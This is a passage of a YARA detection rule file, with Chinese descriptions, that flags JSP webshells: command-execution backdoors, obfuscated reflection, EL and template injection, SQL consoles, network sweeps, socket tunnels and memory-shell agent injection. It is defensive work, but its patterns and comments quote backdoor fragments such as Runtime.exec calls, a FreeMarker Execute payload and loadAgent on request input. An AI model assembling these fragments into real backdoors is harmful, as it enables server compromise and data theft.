        $xsv = /\.fromXML\s{0,3}\(\s{0,3}(request\s{0,3}\.|[a-z_]\w{0,30}\s{0,3}(\.\s{0,3}toString\s{0,3}\(\s{0,3}\)\s{0,3})?\))/
        $ym = /new\s{1,3}(org\.yaml\.snakeyaml\.)?Yaml\s{0,3}\(/
        // (its loader called on the object by its usual name: yaml.load(text), new Yaml().loadAs(text, ..))
        $ymv1 = "yaml.load"
        $ymv2 = "Yaml().load"
        $body = /request\s{0,3}\.\s{0,3}(getReader|getInputStream)\s{0,3}\(/
        $hes = /new\s{1,3}(com\.caucho\.hessian\.io\.)?(Hessian2?Input|BurlapInput)\s{0,3}\(\s{0,3}request\s{0,3}\.\s{0,3}getInputStream/
    condition:
        jsp_source and ($ois or $jndi or $hes or (jsp_page and filesize < 4KB and $ctx and $lookv and (jsp_request_param or $hdr) and not $env)) or
        (jsp_page and filesize < 8KB and (jsp_request_param or $hdr or $body) and (($xs and $xsv) or ($ym and 1 of ($ymv*))))
}

rule jsp_port_scanner : jsp recon
{
    meta:
        description = "疑似JSP内网探测工具：按请求中的地址段和端口批量连接"
        handle = 0
        lang = "jsp"
        author = "qz"
        date = "2026-12-15"
        tag = "recon"
        parttern = "port list split from a request parameter, loop over addresses, new Socket(host, port) in threads"
        decode = 0
    strings:
        $ports = /getParameter\s{0,3}\(\s{0,3}["']\w{0,10}port\w{0,10}["']\s{0,3}\)\s{0,3}\)?\s{0,3}\.\s{0,3}split\s{0,3}\(/
        $sock = /new\s{1,3}(java\.net\.)?Socket\s{0,3}\(|\.connect\s{0,3}\(\s{0,3}new\s{1,3}InetSocketAddress\s{0,3}\(/
        $thread = /new\s{1,3}Thread\s{0,3}\(|ExecutorService|ThreadGroup/
        $loop = /\b(i|j)\s{0,3}<=?\s{0,3}(255|256)\b/
    condition:
        jsp_source and filesize < 64KB and $ports and $sock and $thread and $loop
}

/*
 * Families rather than samples: request input reaching a process, loader or script engine on one
 * statement, and pages that combine several server powers. Each power is a private rule; a page
 * is judged by how many it combines with request input.
 */


private rule jsp_cap_process
{
    strings:
        $p = /getRuntime\s{0,3}\(\s{0,3}\)\s{0,3}\.\s{0,3}exec\s{0,3}\(|new\s{1,3}(java\.lang\.)?ProcessBuilder\s{0,3}\(|["']java\.lang\.(Runtime|ProcessBuilder|ProcessImpl)["']/
    condition:
        $p
}

private rule jsp_cap_file_write
{
    strings:
        $w = /new\s{1,3}(java\.io\.)?(FileOutputStream|FileWriter|RandomAccessFile)\s{0,3}\(|Files\s{0,3}\.\s{0,3}(write|copy|newOutputStream)\s{0,3}\(/
    condition:
        $w
}

private rule jsp_cap_browse
{
    strings:
        $b = /\.(listFiles|listRoots)\s{0,3}\(|File\s{0,3}\.\s{0,3}listRoots/
    condition:
        $b
}

private rule jsp_cap_file_change
{
    strings:
        $c = /\.(renameTo|setLastModified|setExecutable|setWritable)\s{0,3}\(|\.delete\s{0,3}\(\s{0,3}\)|\.mkdirs?\s{0,3}\(\s{0,3}\)/
    condition:
        $c
}

private rule jsp_cap_database
{
    strings:
        $d = /DriverManager\s{0,3}\.\s{0,3}getConnection\s{0,3}\(/
    condition:
        $d
}

private rule jsp_cap_network
{
    strings:
        $n = /new\s{1,3}(java\.net\.)?(Socket|ServerSocket|URL)\s{0,3}\(|SocketChannel\s{0,3}\.\s{0,3}open/
    condition:
        $n
}

private rule jsp_cap_loader
{
    strings:
        $l = /defineClass|new\s{1,3}(java\.net\.)?URLClassLoader\s{0,3}\(|ScriptEngineManager|getEngineByName/
    condition:
        $l
}

private rule jsp_cap_upload
{
    strings:
        $u = /multipart\/form-data|ServletFileUpload|getPart\s{0,3}\(|request\s{0,3}\.\s{0,3}getInputStream\s{0,3}\(/
    condition:
        $u
}

rule jsp_request_reaches_sink : jsp oneliner
{
    meta:
        description = "JSP后门：请求参数在同一语句中交给命令、脚本引擎或类加载执行"
        handle = 1
        lang = "jsp"
        author = "qz"
        date = "2026-12-16"
        tag = "oneliner"
        parttern = ".exec(f(request.getParameter(..))) / .command(..) / engine.eval(..request..) / defineClass(..request..) on one statement"
        decode = 0
    strings:
        // a scriptlet expression such as .exec('<%= request.getParameter("x") %>') is client script: no % in between
        $s = /\.(exec|command|eval|defineClass)\s{0,3}\([^;\r\n%]{0,60}(request|\b\w{1,3})\s{0,3}\.\s{0,3}(getParameter|getParameterValues|getInputStream|getReader|getHeader)\s{0,3}\(/
    condition:
        jsp_source and jsp_page and filesize < 1MB and $s and (jsp_cap_process or jsp_cap_loader)
}

// The request read by the page: a parameter, a header or the body.
private rule jsp_request_read
{
    strings:
        $in = /\.\s{0,3}(getParameter|getParameterValues|getParameterMap|getHeader|getInputStream|getReader)\s{0,3}\(/
    condition:
        $in
}

rule jsp_reflection_hidden_names : jsp cmd
{
    meta:
        description = "JSP命令执行后门：反射调用的类名或方法名被拆开或编码，参数来自请求"
        handle = 1
        lang = "jsp"
        author = "qz"
        date = "2026-12-16"
        tag = "cmd"
        parttern = "Class.forName(\"java.lang.\" + \"Run\" + \"time\") / getMethod(\"ex\" + \"ec\", ..).invoke(.., request.getParameter(..))"
        decode = 0
    strings:
        // a class or method name in a reflective call put together from pieces
        $split1 = /(forName|loadClass|getMethod|getDeclaredMethod|getField|getDeclaredField)\s{0,3}\(\s{0,3}["'][\w.$]{1,30}["']\s{0,3}\+/
        $split2 = /["']java\.lang\.["']\s{0,3}\+|["']java\.lang\.(Ru|Run|Runt|Runti|Pro|Proc|Proce|Process)["']\s{0,3}\+/
        // a name decoded at run time: forName(new String(..)) / forName(decode(..))
        $split3 = /(forName|loadClass|getMethod|getDeclaredMethod)\s{0,3}\(\s{0,3}(new\s{1,3}String\s{0,3}\(|\w{0,20}(decode|Decode|decrypt|Decrypt|reverse)\w{0,10}\s{0,3}\()/
        // the names written backwards and turned round at run time (new StringBuilder(..).reverse())
        $split4 = /["'](emitnuR\.gnal\.avaj|redliuBssecorP\.gnal\.avaj|lpmIssecorP\.gnal\.avaj|emitnuRteg)["']/
        // a class name that is not a literal, with a process method looked up by name
        $dyn = /\bforName\s{0,3}\(\s{0,3}[A-Za-z_][\w.]{0,40}\s{0,3}[(,)]/
        $meth = /getMethod\s{0,3}\(\s{0,3}["'](exec|getRuntime|start|command)["']/
        $inv = /\.invoke\s{0,3}\(/
    condition:
        jsp_source and filesize < 256KB and ((1 of ($split*)) or ($dyn and $meth)) and $inv and jsp_request_read
}

rule jsp_escaped_identifiers : jsp encoder
{
    meta:
        description = "JSP加密后门：代码中的类名或方法名写成\\u转义，参数来自请求"
        handle = 1
        lang = "jsp"
        author = "qz"
        date = "2026-12-16"
        tag = "encoder"
        parttern = "java.lang.\\u0052untime.getRuntime().\\u0065xec(request.getParameter(..))"
        decode = 0
    strings:
        // an ASCII letter written as an escape next to other identifier characters: text never needs that
        $u = /[A-Za-z.]\\u00[4-7][0-9a-fA-F]|\\u00[4-7][0-9a-fA-F][A-Za-z(]/
        $in = /getParameter|getHeader|getInputStream|getReader|getQueryString/
    condition:
        jsp_source and jsp_page and filesize < 256KB and #u >= 3 and $in
}

rule jsp_el_code_execution : jsp oneliner
{
    meta:
        description = "JSP表达式语言后门：EL表达式里反射加载类、启动进程或执行脚本，参数来自请求"
        handle = 1
        lang = "jsp"
        author = "qz"
        date = "2026-12-16"
        tag = "oneliner"
        parttern = "${...loadClass(\"java.lang.Runtime\").getMethod(..).invoke(null).exec(param.c)}"
        decode = 0
    strings:
        $el = /[$#]\{[^}\r\n]{0,200}(getRuntime|ProcessBuilder|forName|loadClass|getEngineByName|ScriptEngineManager|defineClass|java\.lang\.Runtime)\b[^}\r\n]{0,200}\b(param|paramValues|header|headerValues|getParameter|getHeader)\b/
        // the same split over several expressions whose results are kept in page variables (c:set)
        $elref = /<c:set\b[^>]{0,80}[$#]\{[^}\r\n]{0,200}(\.forName|\.loadClass|getRuntime|ScriptEngineManager|ProcessBuilder)\s{0,3}\(/
        $elrun = /[$#]\{\w{1,30}\.\w{1,20}\((param\.|param\[|paramValues\[|header\.|header\[|headerValues\[)/
        // or kept with pageContext.setAttribute and fetched again with getAttribute(..).exec(param.c)
        $elref2 = /[$#]\{\s{0,3}pageContext\.setAttribute\([^}\r\n]{0,200}(\.forName|\.loadClass|getRuntime|ScriptEngineManager|ProcessBuilder)\s{0,3}\(/
        $elexec = /[$#]\{[^}\r\n]{0,200}\.(exec|start|eval)\((param|paramValues|header|headerValues)(\.|\[)/
    condition:
        filesize < 8MB and not jsp_binary_file and ($el or ($elref and $elrun and filesize < 64KB) or
        ($elref2 and ($elrun or $elexec) and filesize < 64KB))
}

rule jsp_request_sql_console : jsp dbmanager
{
    meta:
        description = "疑似JSP数据库管理后门：连接地址或整条SQL语句来自请求参数"
        handle = 0
        lang = "jsp"
        author = "qz"
        date = "2026-12-16"
        tag = "dbmanager"
        parttern = "stmt.executeQuery(request.getParameter(\"sql\")) / DriverManager.getConnection(request.getParameter(\"url\"), ..) / both through variables with every column printed"
        decode = 0
    strings:
        $q = /\.(executeQuery|executeUpdate|execute|prepareStatement|addBatch)\s{0,3}\(\s{0,3}request\s{0,3}\.\s{0,3}getParameter\s{0,3}\(/
        $c = /DriverManager\s{0,3}\.\s{0,3}getConnection\s{0,3}\(\s{0,3}request\s{0,3}\.\s{0,3}getParameter\s{0,3}\(/
        // the same through variables: a connection to an address held in a variable, a statement run on
        // variable text (a prepared statement runs without an argument), and the result printed column by
        // column whatever its shape
        $cv = /DriverManager\s{0,3}\.\s{0,3}getConnection\s{0,3}\(\s{0,3}[a-z_]\w{0,30}\s{0,3}[,)]/
        $qv = /\.(executeQuery|executeUpdate|execute)\s{0,3}\(\s{0,3}[a-z_]\w{0,30}\s{0,3}\)/
        $cols = /getColumnCount\s{0,3}\(/
        $pv = /= ?request\.getParameter\(/
    condition:
        jsp_source and jsp_page and filesize < 1MB and ($q or $c or (filesize < 64KB and $cv and $qv and $cols and $pv))
}

rule jsp_capability_panel : jsp fullshell
{
    meta:
        description = "JSP大马：一个请求驱动的页面集多种服务器操作能力于一身"
        handle = 1
        lang = "jsp"
        author = "qz"
        date = "2026-12-16"
        tag = "fullshell"
        parttern = "page + request parameters + process or loader + four of: file write, browse, file change, database, network, upload"
        decode = 0
    strings:
        $p = /request\s{0,3}\.\s{0,3}getParameter\s{0,3}\(/
    condition:
        jsp_page and filesize < 2MB and $p and (jsp_cap_process or jsp_cap_loader) and
        4 of (jsp_cap_file_write, jsp_cap_browse, jsp_cap_file_change, jsp_cap_database, jsp_cap_network, jsp_cap_upload)
}

rule jsp_capability_tool : jsp fullshell
{
    meta:
        description = "疑似JSP后门：请求驱动的小页面同时具备多种服务器操作能力"
        handle = 0
        lang = "jsp"
        author = "qz"
        date = "2026-12-16"
        tag = "fullshell"
        parttern = "small page + request parameters + process or loader + two more powers, or a file manager that browses, writes and changes files"
        decode = 0
    strings:
        $p = /request\s{0,3}\.\s{0,3}getParameter\s{0,3}\(/
    condition:
        jsp_page and filesize < 64KB and $p and
        (((jsp_cap_process or jsp_cap_loader) and
          3 of (jsp_cap_process, jsp_cap_loader, jsp_cap_file_write, jsp_cap_browse, jsp_cap_file_change, jsp_cap_database,
                jsp_cap_network, jsp_cap_upload)) or
         (jsp_cap_browse and jsp_cap_file_change and (jsp_cap_file_write or jsp_cap_upload)))
}

rule jsp_request_mailer : jsp mailer
{
    meta:
        description = "疑似JSP发信脚本：收件人与正文都来自请求"
        handle = 0
        lang = "jsp"
        author = "qz"
        date = "2026-12-16"
        tag = "mailer"
        parttern = "page: Transport.send of a message whose recipients and text are request parameters"
        decode = 0
    strings:
        $send = /Transport\s{0,3}\.\s{0,3}send\s{0,3}\(/
        $to = /\.(setRecipients?|addRecipients?)\s{0,3}\([^;\r\n]{0,120}getParameter\s{0,3}\(/
        $body = /\.(setText|setContent)\s{0,3}\(\s{0,3}request\s{0,3}\.\s{0,3}getParameter\s{0,3}\(/
    condition:
        jsp_page and filesize < 64KB and $send and $to and $body
}

rule jsp_literal_command : jsp cmd
{
    meta:
        description = "疑似JSP后门：页面运行写死的系统命令并回显结果"
        handle = 0
        lang = "jsp"
        author = "qz"
        date = "2026-12-16"
        tag = "cmd"
        parttern = "page: exec(\"cmd /c net user\") / exec(new String[]{\"/bin/sh\",\"-c\",\"id\"}) with the process output printed"
        decode = 0
    strings:
        $lit = /\.exec\s{0,3}\(\s{0,3}(new\s{1,3}String\s{0,3}\[\s{0,3}\]\s{0,3}\{\s{0,3})?["'](cmd(\.exe)?|\/bin\/(ba)?sh)["']?\s{0,3},?\s{0,3}["']?[-\/]c\b/
        $lit2 = /\.exec\s{0,3}\(\s{0,3}["'](net\s{1,3}user|whoami|ipconfig|ifconfig|uname|id)\b/
        $out = /getInputStream\s{0,3}\(\s{0,3}\)/
        $print = /\bout\s{0,3}\.\s{0,3}print(ln)?\s{0,3}\(/
    condition:
        jsp_page and filesize < 64KB and jsp_cap_process and ($lit or $lit2) and $out and $print
}

rule jsp_small_uploader : jsp upload
{
    meta:
        description = "疑似JSP上传后门：小页面把上传内容写到请求指定的路径"
        handle = 0
        lang = "jsp"
        author = "qz"
        date = "2026-12-16"
        tag = "upload"
        parttern = "small page: request body or multipart part -> FileOutputStream at a path built from a request parameter"
        decode = 0
    strings:
        $path = /new\s{1,3}(java\.io\.)?(FileOutputStream|File)\s{0,3}\([^;\r\n]{0,80}request\s{0,3}\.\s{0,3}getParameter\s{0,3}\(/
        // a servlet-3 part written to a path held in a variable, the page reading a parameter whose
        // name says it is the destination
        $part = "getPart("
        $pv = /\.write\s{0,3}\(\s{0,3}[a-z_]\w{0,30}\s{0,3}\)/
        $ps = /String\s{1,3}([pP]ath|[dD]ir|[dD]est|[tT]arget|[wW]here|[tT]o|[sS]ave|[fF]older|[lL]ocation)\w{0,10}\s{0,3}=\s{0,3}request\s{0,3}\.\s{0,3}getParameter\s{0,3}\(/
    condition:
        jsp_page and filesize < 16KB and jsp_cap_upload and jsp_cap_file_write and $path or
        (jsp_page and filesize < 8KB and $part and $pv and $ps)
}

rule jsp_network_sweep : jsp recon
{
    meta:
        description = "疑似JSP内网探测工具：按请求中的地址段用多线程逐个连接"
        handle = 0
        lang = "jsp"
        author = "qz"
        date = "2026-12-16"
        tag = "recon"
        parttern = "page: request parameters + worker threads + Socket or URL connections in a loop over the last address byte (..255)"
        decode = 0
    strings:
        $p = /request\s{0,3}\.\s{0,3}getParameter\s{0,3}\(/
        $conn = /new\s{1,3}(java\.net\.)?Socket\s{0,3}\(|\.connect\s{0,3}\(\s{0,3}new\s{1,3}InetSocketAddress|\.openConnection\s{0,3}\(/
        $thread = /new\s{1,3}Thread\s{0,3}\(|ExecutorService|extends\s{1,3}Thread\b|implements\s{1,3}Runnable\b/
        $loop = /\b\w{1,10}\s{0,3}<=?\s{0,3}(25[45]|256)\s{0,3};/
    condition:
        jsp_page and filesize < 64KB and $p and $conn and $thread and $loop
}

rule jsp_session_socket_tunnel : jsp tunnel
{
    meta:
        description = "JSP隧道后门：会话中保存的套接字在多次请求间转发请求体"
        handle = 1
        lang = "jsp"
        author = "qz"
        date = "2026-12-16"
        tag = "tunnel"
        parttern = "Socket / SocketChannel opened from a page, kept in the session or application, request body written to it"
        decode = 0
    strings:
        $open = /SocketChannel\.open\s{0,3}\(|new\s{1,3}(java\.net\.)?Socket\s{0,3}\(/
        // the open connection fetched back from the session or the application on the next request
        $kept = /\(\s{0,3}(java\.nio\.channels\.|java\.net\.)?(SocketChannel|Socket)\s{0,3}\)\s{0,3}(session|application|request\.getSession\(\)|getServletContext\(\))\s{0,3}\.\s{0,3}getAttribute\s{0,3}\(/
        $kept2 = /\(\s{0,3}(java\.nio\.channels\.|java\.net\.)?(SocketChannel|Socket)\s{0,3}\)\s{0,3}[a-z_]\w{0,30}\s{0,3}\.\s{0,3}get(Attribute)?\s{0,3}\(/
        $pool = /Map<String, ?(java\.nio\.channels\.|java\.net\.)?(SocketChannel|Socket)>/
        $body = /(request\.getInputStream\(|request\.getReader\()/
        // ... or the bytes to forward sent base64 encoded in a parameter
        $pbody = /[dD]ecode(Buffer)?\s{0,3}\(\s{0,3}request\.getParameter\(/
        $in = /(request\.getHeader\(|request\.getParameter\()/
        // ... or the connection just opened put into the session or the application for later requests
        $store = /(session|application|request\.getSession\(\)|getServletContext\(\))\s{0,3}\.\s{0,3}setAttribute\s{0,3}\(\s{0,3}["'][^"'\r\n]{1,40}["']\s{0,3},\s{0,3}[a-z_]\w{0,30}\s{0,3}\)/
    condition:
        jsp_source and jsp_page and filesize < 256KB and $open and ($body or $pbody) and $in and
        ($kept or $kept2 or $pool or
         for any i in (1..#open) : (for any j in (1..#store) : (@store[j] > @open[i] and @store[j] - @open[i] < 300)))
}

rule jsp_request_include : jsp include
{
    meta:
        description = "疑似JSP文件包含后门：小页面包含或转发到请求指定的路径"
        handle = 0
        lang = "jsp"
        author = "qz"
        date = "2026-12-16"
        tag = "include"
        parttern = "<jsp:include page=\"<%= request value %>\"/> / pageContext.include(variable) / getRequestDispatcher(request.getParameter(..)).include(..)"
        decode = 0
    strings:
        // the included page is an expression, not a fixed path
        $tag = /<jsp:(include|forward)\s{1,3}page\s{0,3}=\s{0,3}["'](<%=|\$\{param)/
        $call = /(pageContext\.include\(|pageContext\.forward\()\s{0,3}(request\s{0,3}\.\s{0,3}getParameter\s{0,3}\(|[a-z_]\w{0,30}\s{0,3}\))/
        $elp = "${param"
    condition:
        jsp_source and filesize < 2KB and ($tag or $call) and (jsp_request_param or $elp)
}

rule jsp_jstl_sql_console : jsp dbmanager
{
    meta:
        description = "JSP数据库管理后门：JSTL SQL标签执行请求中的语句或连接请求给出的数据库"
        handle = 1
        lang = "jsp"
        author = "qz"
        date = "2026-12-16"
        tag = "dbmanager"
        parttern = "<sql:query ..>${param.q}</sql:query> / <sql:update sql=\"${param.q}\"> / <sql:setDataSource url=\"${param.url}\">"
        decode = 0
    strings:
        // the statement is the request parameter itself (a report binds parameters with <sql:param>)
        $body = /<sql:(query|update)\b[^>]{0,200}>\s{0,10}\$\{\s{0,3}param(Values)?\s{0,3}[.\[]/
        $attr = /<sql:(query|update)\b[^>]{0,200}\bsql\s{0,3}=\s{0,3}["']\$\{\s{0,3}param(Values)?\s{0,3}[.\[]/
        // the connection's address or driver chosen by the client
        $ds = /<sql:setDataSource\b[^>]{0,200}\b(url|driver)\s{0,3}=\s{0,3}["']\$\{\s{0,3}param\s{0,3}[.\[]/
    condition:
        jsp_source and filesize < 256KB and any of them
}

rule jsp_indirect_invoke_exec : jsp cmd
{
    meta:
        description = "JSP命令执行后门：经方法句柄或java.beans表达式间接调用Runtime.exec/ProcessBuilder，参数来自请求"
        handle = 1
        lang = "jsp"
        author = "qz"
        date = "2026-12-16"
        tag = "cmd"
        parttern = "MethodHandles.lookup().findVirtual(Runtime.class, \"exec\", ..) / new java.beans.Expression(rt, \"exec\", new Object[]{request.getParameter(..)})"
        decode = 0
    strings:
        // a method handle looked up on the process classes by the process methods' names
        // (Java strings are double-quoted: the quoted method name is the atom, not "find" or "static")
        $mhp = /findVirtual\s{0,3}\(\s{0,3}(java\.lang\.)?ProcessBuilder\.class\s{0,3},\s{0,3}"start"/
        // the class given by name, as a literal or taken from an object: the method name tells
        $mhv = /findVirtual\s{0,3}\([^;\r\n]{1,80},\s{0,3}"exec"\s{0,3},\s{0,20}(java\.lang\.invoke\.)?MethodType\b/
        $mhs = /findStatic\s{0,3}\([^;\r\n]{1,80},\s{0,3}"getRuntime"\s{0,3},\s{0,20}(java\.lang\.invoke\.)?MethodType\b/
        // java.beans.Expression/Statement: a call named by a string, run when its value is asked for
        $be = /new\s{1,3}(java\.beans\.)?(Expression|Statement)\s{0,3}\([^;\r\n]{0,120}"(exec|getRuntime|start|forName)"/
    condition:
        jsp_source and filesize < 256KB and (1 of ($mh*) or $be) and jsp_request_read
}

rule jsp_xslt_request_stylesheet : jsp cmd
{
    meta:
        description = "JSP后门：请求中的XSLT样式表被编译执行（Xalan扩展函数可调用任意Java方法）"
        handle = 1
        lang = "jsp"
        author = "qz"
        date = "2026-12-16"
        tag = "cmd"
        parttern = "TransformerFactory.newInstance().newTransformer(new StreamSource(new StringReader(request.getParameter(\"xsl\"))))"
        decode = 0
    strings:
        // the stylesheet compiled from text in memory, not from a file of the application
        // (or read straight from the request body)
        $tf = /new(Transformer|Templates)\s{0,3}\(\s{0,3}new\s{1,3}(javax\.xml\.transform\.stream\.)?StreamSource\s{0,3}\(\s{0,3}(new\s{1,3}(java\.io\.)?(StringReader|ByteArrayInputStream)\s{0,3}\(\s{0,3}(request\s{0,3}\.\s{0,3}getParameter\s{0,3}\(|[a-z_]\w{0,30}\s{0,3}[.)])|request\s{0,3}\.\s{0,3}(getInputStream|getReader)\s{0,3}\()/
        // the Java extension namespace that lets a stylesheet call Runtime and friends
        $ext = /xml\.apache\.org\/xalan\/java\/java\.lang\.|xalan:\/\/java\.lang\./
        // secure processing turns the extension functions off
        $sec = "FEATURE_SECURE_PROCESSING"
    condition:
        jsp_source and jsp_page and filesize < 32KB and jsp_request_read and (($tf and not $sec) or $ext)
}

rule jsp_agent_attach : jsp memshell
{
    meta:
        description = "JSP内存马：页面把Java代理注入到运行中的虚拟机"
        handle = 1
        lang = "jsp"
        author = "qz"
        date = "2026-12-16"
        tag = "memshell"
        parttern = "VirtualMachine.attach(pid).loadAgent(request.getParameter(..)) / Instrumentation.redefineClasses from a page"
        decode = 0
    strings:
        $vm = "VirtualMachine"
        // called, or named for reflection
        $load1 = ".loadAgent("
        $load2 = ".loadAgentPath("
        $load3 = ".loadAgentLibrary("
        $load4 = "\"loadAgent"
        // an agent's own work done from a page: classes of the running container rewritten
        $inst1 = ".redefineClasses("
        $inst2 = ".retransformClasses("
    condition:
        jsp_source and jsp_page and filesize < 256KB and (($vm and 1 of ($load*) and jsp_request_read) or 1 of ($inst*))
}

rule jsp_template_engine_exec : jsp cmd
{
    meta:
        description = "JSP/模板后门：模板引擎执行请求给出的模板或命令类"
        handle = 1
        lang = "jsp"
        author = "qz"
        date = "2026-12-16"
        tag = "cmd"
        parttern = "<#assign ex=\"freemarker.template.utility.Execute\"?new()>${ex(cmd)} / Velocity.evaluate(ctx, w, tag, request.getParameter(..))"
        decode = 0
    strings:
        // FreeMarker's command and constructor classes made callable inside a template
        $fm = /template\.utility\.(Execute|ObjectConstructor|JythonRuntime)\\?["']\s{0,3}\?\s{0,3}new\b/
        $assign = "<#assign"
        // a Velocity template taken from the request and evaluated
        $vimp = ".velocity."
        $vev = /\.evaluate\s{0,3}\([^;]{0,100}request\s{0,3}\.\s{0,3}(getParameter|getHeader|getReader)\s{0,3}\(/
        // template engines set up to take the template's text instead of a file name (Thymeleaf's
        // StringTemplateResolver, Pebble's StringLoader, Handlebars' compileInline, Jinjava's render), then
        // given a variable: in a small page that reads the request, that text is the request's
        $tstr = /StringTemplateResolver|new\s{1,3}StringLoader\s{0,3}\(|new\s{1,3}Jinjava\s{0,3}\(/
        $tproc = /\.(process|getTemplate)\s{0,3}\(\s{0,3}[a-z_]\w{0,30}\s{0,3}[,)]/
        // (the compile and render calls spelt with their engine's name, keyed on that name)
        $tinl = /compileInline\s{0,3}\(\s{0,3}[a-z_]\w{0,30}\s{0,3}\)/
        $tjj = /jinjava\s{0,3}\.\s{0,3}render\s{0,3}\(\s{0,3}[a-z_]\w{0,30}\s{0,3},/
        $treq = /request\s{0,3}\.\s{0,3}(getParameter|getHeader|getReader|getInputStream)\s{0,3}\(/
        // request values bound into the template's context as data are no template text
        $tbind = /\.setVariable\s{0,3}\(\s{0,3}["'][^"'\r\n]{1,40}["']\s{0,3},\s{0,3}request\s{0,3}\.\s{0,3}(getParameter|getHeader)\s{0,3}\(/
    condition:
        filesize < 256KB and not jsp_binary_file and (($fm and (jsp_page or $assign)) or (jsp_source and $vimp and $vev) or
        (filesize < 8KB and jsp_page and (($tstr and $tproc) or $tinl or $tjj) and #treq > #tbind))
}

rule jsp_transformer_chain_exec : jsp cmd
{
    meta:
        description = "JSP命令执行后门：页面里用Commons Collections的Transformer链反射调用Runtime.exec"
        handle = 1
        lang = "jsp"
        author = "qz"
        date = "2026-12-17"
        tag = "cmd"
        parttern = "new ChainedTransformer({ConstantTransformer(Runtime.class), InvokerTransformer(\"getMethod\"..), .., InvokerTransformer(\"exec\", .., cmd)}).transform(null)"
        decode = 0
    strings:
        // reflective invokers of Commons Collections (3 and 4), the deserialisation gadget built by hand in a page
        $inv = /InvokerTransformer\s{0,3}(\(|\.\s{0,3}invokerTransformer\s{0,3}\()/
        $chain = /ChainedTransformer|ConstantTransformer|InstantiateTransformer/
    condition:
        // (no page builds an invoker chain for its own work, whatever it points the chain at)
        jsp_source and filesize < 256KB and $inv and $chain
}
